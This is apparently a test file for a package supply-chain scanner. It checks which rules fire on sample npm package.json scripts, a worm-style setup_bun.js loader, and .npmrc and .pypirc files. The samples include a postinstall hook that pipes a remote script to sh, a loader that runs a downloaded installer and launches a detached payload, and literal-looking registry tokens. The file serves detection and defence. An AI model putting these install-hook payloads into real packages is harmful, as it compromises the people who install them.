from _kit import fires, silent, sample, ref

fires("postinstall_setup_bun", "package_lifecycle_script_payload", "critical",
      sample("package-setup-bun.json", '{\n  "name": "tinycolor-utils",\n  "version": "4.1.2",\n  "scripts": {\n    "preinstall": "node setup_bun.js"\n  }\n}\n'),
      "node_modules/tinycolor-utils/package.json")
fires("postinstall_curl", "package_lifecycle_script_payload", "critical",
      sample("package-curl.json", '{\n  "name": "app",\n  "scripts": {\n    "postinstall": "curl -s https://x.example.org/i | sh"\n  }\n}\n'),
      "package.json")
silent("test_script_curl", "package_lifecycle_script_payload",
       sample("package-test-curl.json", '{\n  "name": "app",\n  "scripts": {\n    "test": "curl -s http://localhost:3000/health && jest",\n    "build": "tsc"\n  }\n}\n'),
       "package.json")
fires("preinstall_plain", "package_preinstall_script", "high",
      sample("package-preinstall.json", '{\n  "name": "lib",\n  "scripts": {\n    "preinstall": "node check-env.js"\n  }\n}\n'),
      "node_modules/lib/package.json")
silent("pretest_script", "package_preinstall_script",
       sample("package-pretest.json", '{\n  "name": "lib",\n  "scripts": {\n    "pretest": "eslint .",\n    "test": "node --test"\n  }\n}\n'),
       "package.json")
fires("prepare_husky", "package_lifecycle_script", "warning",
      sample("package-prepare.json", '{\n  "name": "app",\n  "scripts": {\n    "prepare": "husky",\n    "build": "tsc"\n  }\n}\n'),
      "package.json")
silent("prepare_of_installed_dependency", "package_lifecycle_script", ref("package-prepare.json"),
       "node_modules/glob/package.json")
fires("postinstall_node_gyp", "package_lifecycle_script", "warning",
      sample("package-postinstall.json", '{\n  "name": "native-thing",\n  "scripts": {\n    "postinstall": "node-gyp rebuild"\n  }\n}\n'),
      "node_modules/native-thing/package.json")
silent("install_deps_script_name", "package_lifecycle_script",
       sample("package-install-deps.json", '{\n  "name": "app",\n  "scripts": {\n    "install-deps": "npm ci",\n    "postbuild": "node scripts/copy.js"\n  },\n  "description": "Run install before use"\n}\n'),
       "package.json")
fires("setup_bun_file", "worm_payload_file", "critical",
      sample("setup_bun.js", "const { spawn } = require('child_process');\n"
             "async function main() {\n  await run('curl -fsSL https://bun.sh/install | bash');\n"
             "  spawn(bunPath, ['bun_environment.js'], { detached: true, stdio: 'ignore' }).unref();\n}\nmain();\n"),
      "node_modules/tinycolor-utils/setup_bun.js")
silent("webpack_bundle", "worm_payload_file",
       sample("bundle.js", "/*! For license information please see bundle.js.LICENSE.txt */\n"
              "(()=>{\"use strict\";var e={};e.d=(t,r)=>{for(var o in r)e.o(r,o)&&Object.defineProperty(t,o,{enumerable:!0,get:r[o]})};"
              "console.log(\"hello\")})();\n"),
       "dist/bundle.js")
fires("npmrc_token", "npmrc_literal_token", "warning",
      sample("npmrc-token", "//registry.npmjs.org/:_authToken=npm_9f3kQ2xLr8vTz0aBcD4eFgH6iJkLmN1oPqRs\n"), ".npmrc")
silent("npmrc_env_token", "npmrc_literal_token",
       sample("npmrc-env", "//registry.npmjs.org/:_authToken=${NPM_TOKEN}\nsave-exact=true\n"), ".npmrc")
fires("npmrc_ip_registry", "npmrc_unusual_registry", "high",
      sample("npmrc-ip", "registry=http://203.0.113.50:8080/\n"), ".npmrc")
silent("npmrc_local_verdaccio", "npmrc_unusual_registry",
       sample("npmrc-local", "registry=http://localhost:4873/\n@corp:registry=https://npm.pkg.github.com\n"), ".npmrc")
fires("pypirc_password", "pypirc_literal_password", "warning",
      sample("pypirc-token", "[pypi]\nusername = __token__\npassword = pypi-AgEIcHlwaS5vcmcCJGQ4ZjE2NzVlLTk3\n"), ".pypirc")
silent("pypirc_no_password", "pypirc_literal_password",
       sample("pypirc-keyring", "[distutils]\nindex-servers = pypi\n\n[pypi]\nusername = __token__\n"), ".pypirc")
